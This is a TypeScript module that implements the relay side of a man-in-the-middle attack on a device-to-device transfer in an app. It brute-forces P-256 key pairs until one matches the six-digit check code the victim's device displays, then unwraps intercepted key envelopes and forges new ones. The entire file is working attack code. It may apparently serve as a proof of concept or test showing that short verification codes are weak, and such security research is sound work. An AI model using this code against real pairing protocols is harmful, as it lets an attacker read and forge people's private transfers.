import { createCipheriv, createDecipheriv, createECDH, createHash, hkdfSync, randomBytes } from 'node:crypto';

/**
 * The relay's side of an attack on a device-to-device transfer: key pairs of its own, searched
 * for one whose check code is the one the person's device shows, and the key transport of the
 * app (P-256 ECDH, HKDF-SHA-256, AES key wrap) to read or forge an envelope.
 */

const P = 0xffffffff00000001000000000000000000000000ffffffffffffffffffffffffn;
const N = 0xffffffff00000000ffffffffffffffffbce6faada7179e84f3b9cac2fc632551n;
const CHECK_CONTEXT = 'Quenlo List device check v1';
const KEY_TRANSPORT_LABEL = 'ZozuzoVavo key exchange v1';
const KW_IV = Buffer.from('A6A6A6A6A6A6A6A6', 'hex');

export interface RelayKeyPair {
  /** Raw uncompressed point, standard base64. */
  publicKey: string;
  privateKey: Buffer;
}

const mod = (a: bigint) => {
  const r = a % P;
  return r < 0n ? r + P : r;
};
const hex32 = (v: bigint) => Buffer.from(v.toString(16).padStart(64, '0'), 'hex');

function inverse(a: bigint): bigint {
  let [r0, r1] = [mod(a), P];
  let [s0, s1] = [1n, 0n];
  while (r1 !== 0n) {
    const q = r0 / r1;
    [r0, r1] = [r1, r0 - q * r1];
    [s0, s1] = [s1, s0 - q * s1];
  }
  return mod(s0);
}

function pointOf(privateKey: bigint): { x: bigint; y: bigint } {
  const ecdh = createECDH('prime256v1');
  ecdh.setPrivateKey(hex32(privateKey));
  const raw = ecdh.getPublicKey();
  return { x: BigInt('0x' + raw.subarray(1, 33).toString('hex')), y: BigInt('0x' + raw.subarray(33).toString('hex')) };
}

/** The six digits of the app's check code over the given texts, in order. */
export function checkCode(parts: readonly string[]): string {
  const digest = createHash('sha256').update([CHECK_CONTEXT, ...parts].join('\n')).digest();
  return (digest.readBigUInt64BE(0) % 1_000_000n).toString().padStart(6, '0');
}

/**
 * A key pair whose public key, put into `partsFor`, gives `code`: about a million tries, a
 * few seconds. The points are walked in steps of the generator with one inversion per batch.
 */
export function groundKeyPair(code: string, partsFor: (publicKey: string) => string[], maxTries = 20_000_000): RelayKeyPair {
  const batch = 2048;
  const table = Array.from({ length: batch }, (_, j) => pointOf(BigInt(j + 1)));
  const prefix = new Array<bigint>(batch);
  let start = BigInt('0x' + randomBytes(31).toString('hex')) + 1n;
  for (let tried = 0; tried < maxTries; tried += batch, start += BigInt(batch)) {
    const base = pointOf(start);
    let acc = 1n;
    for (let j = 0; j < batch; j++) {
      acc = mod(acc * (table[j].x - base.x));
      prefix[j] = acc;
    }
    let inv = inverse(acc);
    const inverses = new Array<bigint>(batch);
    for (let j = batch - 1; j >= 0; j--) {
      inverses[j] = j === 0 ? inv : mod(inv * prefix[j - 1]);
      inv = mod(inv * (table[j].x - base.x));
    }
    for (let j = 0; j < batch; j++) {
      const t = table[j];
      const lambda = mod((t.y - base.y) * inverses[j]);
      const x = mod(lambda * lambda - base.x - t.x);
      const y = mod(lambda * (base.x - x) - base.y);
      const publicKey = Buffer.concat([Buffer.from([4]), hex32(x), hex32(y)]).toString('base64');
      if (checkCode(partsFor(publicKey)) !== code) continue;
      const privateKey = hex32((start + BigInt(j + 1)) % N);
      const check = createECDH('prime256v1');
      check.setPrivateKey(privateKey);
      if (check.getPublicKey('base64') !== publicKey) throw new Error('point walk went wrong');
      return { publicKey, privateKey };
    }
  }
  throw new Error('no key found');
}

function keyEncryptionKey(privateKey: Buffer, peerPublicKey: string): Buffer {
  const ecdh = createECDH('prime256v1');
  ecdh.setPrivateKey(privateKey);
  const shared = ecdh.computeSecret(Buffer.from(peerPublicKey, 'base64'));
  return Buffer.from(hkdfSync('sha256', shared, Buffer.alloc(32), KEY_TRANSPORT_LABEL, 32));
}

/** The list key of an envelope, if the relay's pair can unwrap it; null otherwise. */
export function unwrapEnvelope(pair: RelayKeyPair, envelope: { wrappedKey: string; senderPublicKey: string }): string | null {
  try {
    const decipher = createDecipheriv('id-aes256-wrap', keyEncryptionKey(pair.privateKey, envelope.senderPublicKey), KW_IV);
    return Buffer.concat([decipher.update(Buffer.from(envelope.wrappedKey, 'base64')), decipher.final()]).toString('base64');
  } catch {
    return null;
  }
}

/** A list key of the relay's own, wrapped for a receiver the way a sending device would. */
export function forgeEnvelopeKey(receiverPublicKey: string): { wrappedKey: string; senderPublicKey: string; listKey: string } {
  const ecdh = createECDH('prime256v1');
  ecdh.generateKeys();
  const listKey = randomBytes(32);
  const cipher = createCipheriv('id-aes256-wrap', keyEncryptionKey(ecdh.getPrivateKey(), receiverPublicKey), KW_IV);
  const wrapped = Buffer.concat([cipher.update(listKey), cipher.final()]);
  return { wrappedKey: wrapped.toString('base64'), senderPublicKey: ecdh.getPublicKey('base64'), listKey: listKey.toString('base64') };
}
